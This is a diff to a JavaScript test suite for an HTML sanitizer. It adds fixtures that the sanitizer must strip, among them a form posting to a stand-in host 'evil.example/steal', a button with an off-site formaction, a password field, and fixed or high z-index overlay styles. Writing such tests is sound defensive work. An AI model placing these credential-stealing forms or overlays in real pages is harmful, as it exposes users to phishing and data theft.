@@ -13,6 +13,10 @@ describe('sanitizeHtml', () => {
     ['a script element', '<p>a</p><script>alert(1)</script>', 'script'],
     ['a style element', '<style>body{display:none}</style><p>a</p>', 'style'],
     ['an iframe', '<iframe src="https://x.example"></iframe><p>a</p>', 'iframe'],
+    ['a form posting off-site', '<form action="https://evil.example/steal" method="post"><p>a</p></form>', 'form'],
+    ['a password field', '<input type="password" name="pw"><p>a</p>', 'input'],
+    ['a button', '<button formaction="https://evil.example">go</button><p>a</p>', 'button'],
+    ['a text area and a list', '<textarea>x</textarea><select><option>1</option></select><p>a</p>', 'textarea, select, option'],
   ])('removes %s', (_, html, tag) => {
     const d = dom(html)
     expect(d.querySelector(tag)).toBeNull()
@@ -26,6 +30,21 @@ describe('sanitizeHtml', () => {
     expect(img.getAttribute('style')).toBe('width: 100%;height:100%;')
     expect(d.querySelector('p')!.getAttribute('onclick')).toBeNull()
     expect(d.querySelector('p')!.getAttribute('style')).toBe('width: 100vw;')
+  })
+
+  it.each([
+    ['a fixed overlay', 'position: fixed; inset: 0; background: #fff', { position: '', 'z-index': '', background: 'rgb(255, 255, 255)' }],
+    ['an absolute box on top', 'position:absolute;top:0;z-index:99999', { position: '', 'z-index': '', top: '0px' }],
+    ['a sticky bar', 'position: sticky; color: red', { position: '', color: 'red' }],
+    ['a relative box with a small z-index', 'position: relative; z-index: 2', { position: 'relative', 'z-index': '2' }],
+  ])('keeps %s in the flow of the description', (_label, style, kept) => {
+    const p = dom(`<p style="${style}">t</p>`).querySelector('p')!
+    const seen = Object.fromEntries(Object.keys(kept).map((k) => [k, p.style.getPropertyValue(k)]))
+    expect(seen).toEqual(kept)
+  })
+
+  it('drops a style attribute left empty', () => {
+    expect(dom('<p style="position: fixed">t</p>').querySelector('p')!.hasAttribute('style')).toBe(false)
   })
 
   it.each([
